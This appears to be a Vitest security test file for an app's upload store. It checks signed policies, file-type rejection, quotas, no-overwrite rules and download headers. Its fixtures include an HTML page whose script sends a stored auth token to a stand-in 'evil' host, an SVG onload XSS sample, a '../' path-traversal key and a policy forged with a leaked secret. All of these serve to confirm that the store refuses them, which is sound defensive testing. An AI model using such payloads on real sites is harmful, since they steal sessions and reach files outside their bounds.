import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from 'vitest'
import { createHmac } from 'node:crypto'
import fs from 'node:fs'
import path from 'node:path'
import { startBackend, type TestBackend } from './helpers.ts'

let be: TestBackend
let token = ''
beforeAll(async () => {
  be = await startBackend({ OSS_MAX_MB: '1', OSS_DAILY_MB: '0.01' })
  token = be.loginDemo()
})
afterAll(() => be.close())
afterEach(() => vi.useRealTimers())

// The smallest believable files of each kind: their first bytes are what the store reads.
const JPEG = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.from('JFIF picture bytes')])
const PNG = Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), Buffer.from('png picture bytes')])
const MP4 = Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from('ftypmp42 video bytes')])
const PAGE = Buffer.from('<html><script>fetch("//evil/?"+localStorage.getItem("muhe:UserAuth"))</script></html>')

const policyOf = (expiration: string, conditions: unknown[]) => Buffer.from(JSON.stringify({ expiration, conditions })).toString('base64')
const sign = (policy: string, secret: string) => createHmac('sha1', secret).update(policy).digest('base64')

interface Policy {
  accessid: string
  policy: string
  signature: string
  dir: string
}

/** The policy the back end signs for the demo user. */
async function issued(): Promise<Policy> {
  const r = await be.api('common/ossPolicy', { token })
  expect(r.status).toBe(200)
  return r.body
}

interface Form {
  key: string
  policy: string
  OSSAccessKeyId: string
  signature: string
  file: Buffer
}

let seq = 0
async function good(over: Partial<Form> = {}, name = 'a.jpg'): Promise<Form> {
  const p = await issued()
  return { key: `${p.dir}${Date.now()}${++seq}${name.slice(name.lastIndexOf('.'))}`, policy: p.policy, OSSAccessKeyId: p.accessid, signature: p.signature, file: JPEG, ...over }
}

async function post(f: Form) {
  const boundary = '----muhe'
  const field = (name: string, value: string) => `--${boundary}\r\nContent-Disposition: form-data; name="${name}"\r\n\r\n${value}\r\n`
  const head = field('key', f.key) + field('policy', f.policy) + field('OSSAccessKeyId', f.OSSAccessKeyId) + field('signature', f.signature) + field('success_action_status', '200')
  const payload = Buffer.concat([
    Buffer.from(`${head}--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="${path.basename(f.key)}"\r\nContent-Type: application/octet-stream\r\n\r\n`),
    f.file,
    Buffer.from(`\r\n--${boundary}--\r\n`),
  ])
  return be.app.inject({ method: 'POST', url: '/oss/', headers: { 'content-type': `multipart/form-data; boundary=${boundary}` }, payload })
}

const storedFiles = () => {
  const root = path.join(be.settings.dataDir, 'oss')
  const out: string[] = []
  const walk = (d: string) => fs.existsSync(d) && fs.readdirSync(d, { withFileTypes: true }).forEach((e) => (e.isDirectory() ? walk(path.join(d, e.name)) : out.push(e.name)))
  walk(root)
  return out.sort()
}

describe('object-storage stand-in', () => {
  it.each([
    ['a JPEG', 'a.jpg', JPEG, 'image/jpeg'],
    ['a PNG', 'a.png', PNG, 'image/png'],
    ['an MP4 video', 'clip.mp4', MP4, 'video/mp4'],
    // The compressor writes JPEG whatever the phone's file was; the key keeps the file's extension.
    ['a compressed picture under its PNG name', 'a.png', JPEG, 'image/jpeg'],
  ])('stores %s under a policy the back end signed and serves it as its kind', async (_n, name, file, type) => {
    const f = await good({ file }, name)
    const r = await post(f)
    expect(r.statusCode).toBe(200)
    const got = await be.app.inject({ method: 'GET', url: `/oss/${f.key}` })
    expect(got.statusCode).toBe(200)
    expect(got.rawPayload.equals(file)).toBe(true)
    expect(got.headers['content-type']).toBe(type)
    expect(got.headers['x-content-type-options']).toBe('nosniff')
    expect(got.headers['content-disposition']).toBeUndefined()
  })

  it('signs a short policy for a logged-in user only, bound to a prefix of its own and to pictures and videos', async () => {
    expect((await be.api('common/ossPolicy')).body.code).toBe(21)
    const a = await issued()
    const b = await issued()
    expect(a.dir).toMatch(/^cbb\/\d{13}\/$/)
    expect(b.dir).not.toBe(a.dir)
    const doc = JSON.parse(Buffer.from(a.policy, 'base64').toString())
    expect(Date.parse(doc.expiration) - Date.now()).toBeLessThanOrEqual(15 * 60_000)
    expect(doc.conditions).toContainEqual(['starts-with', '$key', a.dir])
    expect(JSON.stringify(a)).not.toContain(be.settings.ossSecret())
  })

  it.each<[string, () => Promise<Form>, number]>([
    ['a page under a key of its own', () => good({ file: PAGE }, 'x.html'), 415],
    ['a page under a picture’s name', () => good({ file: PAGE }, 'x.jpg'), 415],
    ['an SVG picture', () => good({ file: Buffer.from('<svg onload="alert(1)"/>') }, 'x.svg'), 415],
    ['a video name over picture bytes', () => good({ file: JPEG }, 'x.mp4'), 415],
    ['a policy signed with the secret the app once shipped', async () => {
      const policy = policyOf('2035-01-01T12:00:00.000Z', [['content-length-range', 0, 1048576000]])
      return { ...(await good()), policy, signature: sign(policy, 'MuheDemoOssSigningSecret000000') }
    }, 403],
    ['a key outside the policy’s prefix', async () => ({ ...(await good()), key: `cbb/1/${Date.now()}1.jpg` }), 403],
    ['a wrong secret', async () => ({ ...(await good()), signature: 'bm90IHRoZSBzaWduYXR1cmU=' }), 403],
    ['another access key id', () => good({ OSSAccessKeyId: 'SOMEONEELSE00000' }), 403],
    ['a file above the store’s own limit', () => good({ file: Buffer.concat([JPEG, Buffer.alloc(1024 * 1024, 1)]) }), 413],
    ['a key outside cbb/', async () => ({ ...(await good()), key: `img/${Date.now()}/1.jpg` }), 400],
    ['a key with ..', async () => {
      const f = await good()
      return { ...f, key: `${f.key.slice(0, f.key.lastIndexOf('/') + 1)}../../muhe.db` }
    }, 400],
    ['a key without its time folder', async () => ({ ...(await good()), key: 'cbb/x.jpg' }), 400],
  ])('refuses %s and stores nothing', async (_n, form, status) => {
    const before = storedFiles()
    const r = await post(await form())
    expect(r.statusCode).toBe(status)
    expect(JSON.parse(r.body).message).toMatch(/[\u4e00-\u9fa5]/)
    expect(storedFiles()).toEqual(before)
  })

  it('refuses an expired policy', async () => {
    const f = await good()
    vi.useFakeTimers({ toFake: ['Date'] })
    vi.setSystemTime(Date.now() + 16 * 60_000)
    const r = await post(f)
    expect([r.statusCode, JSON.parse(r.body).message]).toEqual([403, '上传策略已过期'])
  })

  it('never overwrites: a second post to a stored key is refused and the first file stays', async () => {
    const f = await good()
    expect((await post(f)).statusCode).toBe(200)
    const again = await post({ ...f, file: Buffer.concat([JPEG, Buffer.from('other')]) })
    expect(again.statusCode).toBe(409)
    expect((await be.app.inject({ url: `/oss/${f.key}` })).rawPayload.equals(JPEG)).toBe(true)
    // Two racing posts to one new key: one is kept.
    const g = await good()
    const both = await Promise.all([post(g), post({ ...g, file: Buffer.concat([JPEG, Buffer.from('second')]) })])
    expect(both.map((r) => r.statusCode).sort()).toEqual([200, 409])
  })

  it('holds the daily quota of a user under parallel uploads', async () => {
    be.db.prepare('DELETE FROM oss_objects').run()
    // 10 KB a day; each file is 3 KB.
    const file = Buffer.concat([JPEG, Buffer.alloc(3 * 1024 - JPEG.length, 7)])
    const forms = await Promise.all(Array.from({ length: 6 }, () => good({ file })))
    const replies = await Promise.all(forms.map(post))
    expect(replies.filter((r) => r.statusCode === 200).length).toBe(3)
    const refused = replies.find((r) => r.statusCode === 429)!
    expect(JSON.parse(refused.body).message).toBe('今日上传已达上限，请明天再试')
  })

  it('serves a file of another kind only as a download', async () => {
    const dir = path.join(be.settings.dataDir, 'oss', 'cbb', '1')
    fs.mkdirSync(dir, { recursive: true })
    fs.writeFileSync(path.join(dir, 'old.html'), PAGE)
    const r = await be.app.inject({ url: '/oss/cbb/1/old.html' })
    expect(r.headers['content-type']).toBe('application/octet-stream')
    expect(r.headers['content-disposition']).toBe('attachment')
    expect(r.headers['x-content-type-options']).toBe('nosniff')
  })
})
